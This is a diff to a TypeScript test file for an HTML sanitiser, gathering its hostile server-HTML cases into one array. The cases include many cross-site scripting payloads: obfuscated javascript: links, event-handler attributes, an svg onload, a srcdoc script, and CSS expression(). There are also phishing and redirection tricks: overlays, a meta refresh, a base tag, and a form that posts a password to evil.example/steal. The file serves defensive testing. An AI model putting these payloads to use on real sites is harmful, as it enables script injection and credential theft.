@@ -13,43 +13,47 @@ const OVERLAY =
   '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647"><a href="https://evil.example/login">账号异常…</a></div>'
 const EVENTS = ['onerror', 'onload', 'onclick', 'onmouseover', 'onfocus', 'onanimationstart', 'onpointerdown', 'ontouchstart']
 
+const HOSTILE: Array<[string, string, RegExp]> = [
+  ['a fixed overlay over the page', OVERLAY, /position|z-index|top:|left:/i],
+  ['a fake toast', '<div class="van-toast van-toast--middle"><i class="van-icon van-icon-success"></i>支付成功</div>', /van-/],
+  ['our own block names', '<div class="bar__pay rt-page--top co__card">确认支付</div>', /class=/],
+  ['a background picture', '<p style="background:url(https://evil.example/a.png);color:red">x</p>', /url\(|evil/],
+  ['an escaped url() in a style', '<p style="background-image:\\75 rl(https://evil.example/a.png)">x</p>', /evil|background/],
+  ['a transform and an expression', '<p style="transform:scale(40);width:expression(alert(1));-moz-binding:url(x)">x</p>', /style=/],
+  ['a protocol-relative picture', '<img src="//evil.example/a.png">', /evil|<img/],
+  ['a backslash picture address', '<img src="\\\\evil.example/a.png"><img src="/\\evil.example/b.png">', /evil|<img/],
+  ['a picture from a foreign host', '<img src="https://evil.example/a.png">', /evil|<img/],
+  ['a data picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">', /data:|<img/],
+  ['a protocol-relative link', '<a href="//evil.example/login">登录</a>', /href/],
+  ...EVENTS.map((on): [string, string, RegExp] => [
+    `the ${on} attribute`,
+    `<p ${on}="alert(1)">x</p><img src="/static/a.png" ${on}="alert(1)">`,
+    /\son[a-z]+=/i,
+  ]),
+  ['a javascript: link', '<a href="javascript:alert(1)">点我</a>', /href|javascript/i],
+  ['a javascript: link in mixed case with blanks', '<a href=" JaVaScRiPt:alert(1)">点我</a>', /href|javascript/i],
+  ['a javascript: link in character references', '<a href="&#106;&#x61;vascript&#58;alert(1)">点我</a>', /href|javascript/i],
+  ['a javascript: link split by a tab', '<a href="java&#x09;script:alert(1)">点我</a>', /href|script/i],
+  ['a vbscript: link', '<a href="vbscript:msgbox(1)">点我</a>', /href|vbscript/i],
+  ['an iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe><p srcdoc="x">y</p>', /iframe|srcdoc|script/i],
+  ['an inline svg with a handler', '<svg onload="alert(1)"><circle/></svg>', /onload|<svg/i],
+  [
+    'an svg link and animation',
+    '<svg><a xlink:href="javascript:alert(1)"><animate attributeName="href" values="javascript:alert(1)"/><text>t</text></a></svg>',
+    /svg|javascript|animate/i,
+  ],
+  ['a script tag', '<p>甲</p><script>window.x=1</script>', /<script/i],
+  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', /meta|refresh|evil/i],
+  ['a base address', '<base href="https://evil.example/"><a href="x">x</a>', /base|evil/i],
+  ['a form', '<form action="https://evil.example/steal"><input name="pwd"><button>登录</button></form>', /form|input|button|evil/i],
+  ['autofocus', '<input autofocus onfocus="alert(1)"><div autofocus tabindex="0">x</div>', /autofocus|onfocus|input|tabindex/i],
+  ['a style element', '<style>.van-nav-bar{display:none}</style><p>x</p>', /<style|van-/i],
+  ['a link element', '<link rel="stylesheet" href="https://evil.example/a.css">', /<link|evil/i],
+  ['ids and names that clobber the document', '<img src="/static/a.png" name="cookie" id="body">', /name=|id=/i],
+]
+
 describe('the sanitiser against hostile server HTML', () => {
-  it.each([
-    ['a fixed overlay over the page', OVERLAY, /position|z-index|top:|left:/i],
-    ['a fake toast', '<div class="van-toast van-toast--middle"><i class="van-icon van-icon-success"></i>支付成功</div>', /van-/],
-    ['our own block names', '<div class="bar__pay rt-page--top co__card">确认支付</div>', /class=/],
-    ['a background picture', '<p style="background:url(https://evil.example/a.png);color:red">x</p>', /url\(|evil/],
-    ['an escaped url() in a style', '<p style="background-image:\\75 rl(https://evil.example/a.png)">x</p>', /evil|background/],
-    ['a transform and an expression', '<p style="transform:scale(40);width:expression(alert(1));-moz-binding:url(x)">x</p>', /style=/],
-    ['a protocol-relative picture', '<img src="//evil.example/a.png">', /evil|<img/],
-    ['a backslash picture address', '<img src="\\\\evil.example/a.png"><img src="/\\evil.example/b.png">', /evil|<img/],
-    ['a picture from a foreign host', '<img src="https://evil.example/a.png">', /evil|<img/],
-    ['a data picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">', /data:|<img/],
-    ['a protocol-relative link', '<a href="//evil.example/login">登录</a>', /href/],
-    ...EVENTS.map(
-      (on) => [`the ${on} attribute`, `<p ${on}="alert(1)">x</p><img src="/static/a.png" ${on}="alert(1)">`, /\son[a-z]+=/i] as const,
-    ),
-    ['a javascript: link', '<a href="javascript:alert(1)">点我</a>', /href|javascript/i],
-    ['a javascript: link in mixed case with blanks', '<a href=" JaVaScRiPt:alert(1)">点我</a>', /href|javascript/i],
-    ['a javascript: link in character references', '<a href="&#106;&#x61;vascript&#58;alert(1)">点我</a>', /href|javascript/i],
-    ['a javascript: link split by a tab', '<a href="java&#x09;script:alert(1)">点我</a>', /href|script/i],
-    ['a vbscript: link', '<a href="vbscript:msgbox(1)">点我</a>', /href|vbscript/i],
-    ['an iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe><p srcdoc="x">y</p>', /iframe|srcdoc|script/i],
-    ['an inline svg with a handler', '<svg onload="alert(1)"><circle/></svg>', /onload|<svg/i],
-    [
-      'an svg link and animation',
-      '<svg><a xlink:href="javascript:alert(1)"><animate attributeName="href" values="javascript:alert(1)"/><text>t</text></a></svg>',
-      /svg|javascript|animate/i,
-    ],
-    ['a script tag', '<p>甲</p><script>window.x=1</script>', /<script/i],
-    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', /meta|refresh|evil/i],
-    ['a base address', '<base href="https://evil.example/"><a href="x">x</a>', /base|evil/i],
-    ['a form', '<form action="https://evil.example/steal"><input name="pwd"><button>登录</button></form>', /form|input|button|evil/i],
-    ['autofocus', '<input autofocus onfocus="alert(1)"><div autofocus tabindex="0">x</div>', /autofocus|onfocus|input|tabindex/i],
-    ['a style element', '<style>.van-nav-bar{display:none}</style><p>x</p>', /<style|van-/i],
-    ['a link element', '<link rel="stylesheet" href="https://evil.example/a.css">', /<link|evil/i],
-    ['ids and names that clobber the document', '<img src="/static/a.png" name="cookie" id="body">', /name=|id=/i],
-  ])('disarms %s', (_, html, bad) => {
+  it.each(HOSTILE)('disarms %s', (_, html, bad) => {
     expect(sanitize(html)).not.toMatch(bad)
   })
 
